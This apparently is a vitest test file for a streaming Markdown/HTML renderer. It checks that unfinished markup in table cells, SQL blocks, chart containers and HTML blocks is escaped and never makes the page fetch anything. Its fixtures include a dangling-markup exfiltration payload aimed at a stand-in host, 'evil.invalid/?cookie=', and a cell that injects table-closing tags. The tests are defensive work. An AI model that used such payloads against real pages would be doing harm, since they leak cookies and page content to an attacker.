// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { closeOpenMarkup, selfContainedMarkup } from './openMarkup'
import { renderMarkdown } from './render'
import { createIncrementalRenderer } from './incremental'

// Checks `closeOpenMarkup` and `selfContainedMarkup` on bare strings first, then sends whole
// answers through the real rendering. Each answer in `CONTEXTS` puts unfinished markup in one
// place (a table cell, a SQL statement, an HTML block and so on) and names the text that must
// still show. The second suite renders it in one go, parses the result as a page would, and looks
// at text, table rows and elements that could load something. It then feeds the same answer to the
// incremental renderer one character at a time and expects it to end on the same HTML.
describe('markup left unfinished', () => {
  // An expected value of null means the input must come back unchanged. In the unfinished cases
  // only "<" is escaped, and only from the first unfinished markup on: `<b>x</b` keeps its `<b>`
  // at 0, while the end tag at 4 becomes `&lt;/b`.
  it.each([
    ['complete tags, a lone "<" and entities', '<a href="x" title=\'y\'>t</a> a < b &amp; <br/> <p>', null],
    ['a ">" inside a quoted value', '<img alt="a>b" src=x>', null],
    ['closed comments, the short forms included', '<!-- c --> <!--> <!---> <!-- d --!> <!DOCTYPE html>', null],
    ['a raw-text element whose text holds quotes and tags', `<script>var a = "<b title='";</script>x`, null],
    [
      'a double-quoted value never closed',
      '<img src="https://e.invalid/?c=a</td>',
      '&lt;img src="https://e.invalid/?c=a&lt;/td>',
    ],
    ['a single-quoted value never closed', "x <img src='y", "x &lt;img src='y"],
    ['an unquoted value cut off', '<img src=x', '&lt;img src=x'],
    ['a tag name cut off', 'a <di', 'a &lt;di'],
    ['an end tag cut off', '<b>x</b', '<b>x&lt;/b'],
    ['a comment never closed', 'a <!-- b <i>c</i>', 'a &lt;!-- b &lt;i>c&lt;/i>'],
    ['a raw-text element never closed', '<style>p{}', '&lt;style>p{}'],
    ['an element that would make all the rest text', '<plaintext>a', '&lt;plaintext>a'],
    ['CDATA, a declaration and a processing instruction cut off', '<![CDATA[ a > b', '&lt;![CDATA[ a > b'],
    ['a processing instruction cut off', '<?xml a', '&lt;?xml a'],
    [
      'complete tags after a tag cut off, which the page would read into it',
      '<div title="a <b>c</b>',
      '&lt;div title="a &lt;b>c&lt;/b>',
    ],
  ])('%s', (_name, html, expected) => {
    expect(closeOpenMarkup(html)).toBe(expected ?? html)
  })

  // These strings are parsed inside a div and written out again, which is why a `tbody` appears
  // and stray table end tags vanish. Text without "<" returns before any parsing, so its bare "&"
  // is not turned into `&amp;`.
  it.each([
    ['closes the elements it opens', '<b>bold <i>x', '<b>bold <i>x</i></b>'],
    ['drops end tags of elements it did not open', 'a</td></tr></tbody></table><p>b', 'a<p>b</p>'],
    ['keeps a table of its own whole', '<table><tr><td>x', '<table><tbody><tr><td>x</td></tr></tbody></table>'],
    ['shows a tag cut off as text', '<img src="https://e.invalid/?c=', '&lt;img src="https://e.invalid/?c='],
    ['leaves text alone', 'a & b "c"', 'a & b "c"'],
  ])('a self-contained piece of markup %s', (_name, html, expected) => {
    expect(selfContainedMarkup(html)).toBe(expected)
  })
})

/**
 * The quote after `src=` never closes, so a parser would read what follows into the address up to
 * the next quote. Names under `.invalid` are reserved and never resolve.
 */
const DANGLING = '<img src="https://evil.invalid/?cookie='
/**
 * Stringifying escapes the quote in `DANGLING`, so the container's JSON stays valid and the raw
 * quote is back only once the cell is decoded.
 */
const json = (value: unknown) => JSON.stringify(value)
/**
 * Columns and cells are matched by position: the row 二号, 4 becomes `{ c0: '二号', c1: '4' }` under
 * the props c0 and c1. The closing paragraph after the container shows whether anything in the
 * table reached past it.
 */
const tableOf = (columns: string[], rows: string[][]) =>
  '::: table ' +
  json({
    tableColumns: columns.map((name, index) => ({ name, prop: `c${index}` })),
    tableData: rows.map((row) => Object.fromEntries(row.map((cell, index) => [`c${index}`, cell]))),
  }) +
  '\n:::\n\n（完）'

interface Context {
  source: string
  /** Text written after the unfinished markup, which must still show. */
  after: string[]
  /** The text the unfinished markup shows as. */
  shows: string
  /** Rows the answer's table must have. */
  rows?: number
}

/**
 * Each key completes the test name "in …". `shows` is not the dangling tag in every case: the cell
 * that closes the table must show 一 with both rows kept, and the SQL id case checks only that the
 * statement still shows.
 */
const CONTEXTS: Record<string, Context> = {
  'a table container cell': {
    source: tableOf(
      ['站点', '票价'],
      [
        [DANGLING, '3'],
        ['二号', '4'],
        ['三号', '5'],
      ],
    ),
    after: ['3', '二号', '三号', '（完）'],
    shows: DANGLING,
    rows: 3,
  },
  'a table container header': {
    source: tableOf(
      [DANGLING, '票价'],
      [
        ['一', '3'],
        ['二号', '4'],
      ],
    ),
    after: ['票价', '二号', '（完）'],
    shows: DANGLING,
    rows: 2,
  },
  'a table container cell whose quote a later row closes': {
    source: tableOf(
      ['站点', '票价'],
      [
        [DANGLING, '3'],
        ['">二号', '4'],
        ['三号', '5'],
      ],
    ),
    after: ['">二号', '三号', '（完）'],
    shows: DANGLING,
    rows: 3,
  },
  'a table container cell that closes the table': {
    source: tableOf(
      ['站点', '票价'],
      [
        ['</td></tr></tbody></table>一', '3'],
        ['二号', '4'],
      ],
    ),
    after: ['二号', '（完）'],
    shows: '一',
    rows: 2,
  },
  'a SQL statement': {
    source: `::: sql ${json({ id: 'q', sqlFormat: `SELECT ${DANGLING}` })}\n:::\n\n（完）`,
    after: ['（完）'],
    shows: `SELECT ${DANGLING}`,
  },
  'a SQL id': {
    source: `::: sql ${json({ id: DANGLING, sqlFormat: 'SELECT 1' })}\n:::\n\n（完）`,
    after: ['SELECT 1', '（完）'],
    shows: 'SELECT 1',
  },
  'the text of a chart container': {
    source: `::: chat ${json({ id: 'c', option: { series: [{ type: 'bar', data: [1] }] } })}\n${DANGLING}\n:::\n\n（完）`,
    after: ['（完）'],
    shows: DANGLING,
  },
  'a paragraph': { source: `说明：${DANGLING}\n\n（完）`, after: ['（完）'], shows: DANGLING },
  'an HTML block': { source: `<div>\n${DANGLING}\n</div>\n\n（完）`, after: ['（完）'], shows: DANGLING },
  'an HTML block whose quote a later block closes': {
    source: `<div>\n${DANGLING}\n</div>\n\n"> （完）\n\n（续）`,
    after: ['（完）', '（续）'],
    shows: DANGLING,
  },
  'an HTML block whose tag runs past a blank line': {
    source: '<div title="x\n\n（完）\n\n（续）',
    after: ['（完）', '（续）'],
    shows: '<div title="x',
  },
  'a Markdown table cell': {
    source: `| 站点 | 票价 |\n| --- | --- |\n| ${DANGLING} | 3 |\n| 二号 | 4 |\n\n（完）`,
    after: ['3', '二号', '（完）'],
    shows: DANGLING,
  },
  'a comment never closed': { source: '<!-- x\n\n（完）', after: ['（完）'], shows: '<!-- x' },
  'a style element never closed': { source: '<style>\np {}\n\n（完）', after: ['（完）'], shows: '<style>' },
}

/**
 * The HTML goes through a full HTML parser, so markup that still reached past its place would
 * swallow the later text here as well.
 */
function pageOf(html: string): HTMLElement {
  const page = document.createElement('div')
  // Parsed inertly: a test must not make requests of its own.
  page.append(new DOMParser().parseFromString(html, 'text/html').body)
  return page
}

/** Elements that would make the page fetch something: none of these answers has media it may load. */
function fetching(page: HTMLElement): string[] {
  // Returns the markup of the elements found, not a count, so a failed comparison with the empty
  // list names the culprit.
  return Array.from(page.querySelectorAll('[src], [srcset], [poster], img, video, audio, source, image')).map(
    (element) => element.outerHTML,
  )
}

describe('markup an answer leaves unfinished stays in its own place', () => {
  it.each(Object.entries(CONTEXTS))('in %s', (_name, { source, after, shows, rows }) => {
    const whole = renderMarkdown(source).html
    const page = pageOf(whole)
    const text = page.textContent ?? ''
    // Text taken into an attribute value or a comment is not part of `textContent`, so this fails
    // as soon as later text has been swallowed.
    for (const later of after) expect(text).toContain(later)
    expect(text).toContain(shows)
    // Only body rows count, not the header. A cell that ended its table early would leave fewer
    // rows than the answer gave.
    if (rows !== undefined) expect(page.querySelectorAll('table tbody tr')).toHaveLength(rows)
    expect(fetching(page)).toEqual([])

    // Streamed a character at a time: no piece loads anything, and the last equals the whole.
    const renderer = createIncrementalRenderer()
    // One renderer receives every prefix in growing order, as a stream would deliver them, so the
    // tag is also cut at each of its own characters.
    let last = ''
    for (let end = 1; end <= source.length; end++) {
      last = renderer.render(source.slice(0, end)).html
      // The second argument is the failure message: it shows the prefix at which something
      // loadable first appeared.
      expect(fetching(pageOf(last)), source.slice(0, end)).toEqual([])
    }
    // The loop ends with the full source, so this compares the last streamed result with the
    // rendering made in one go.
    expect(last).toBe(whole)
  })
})
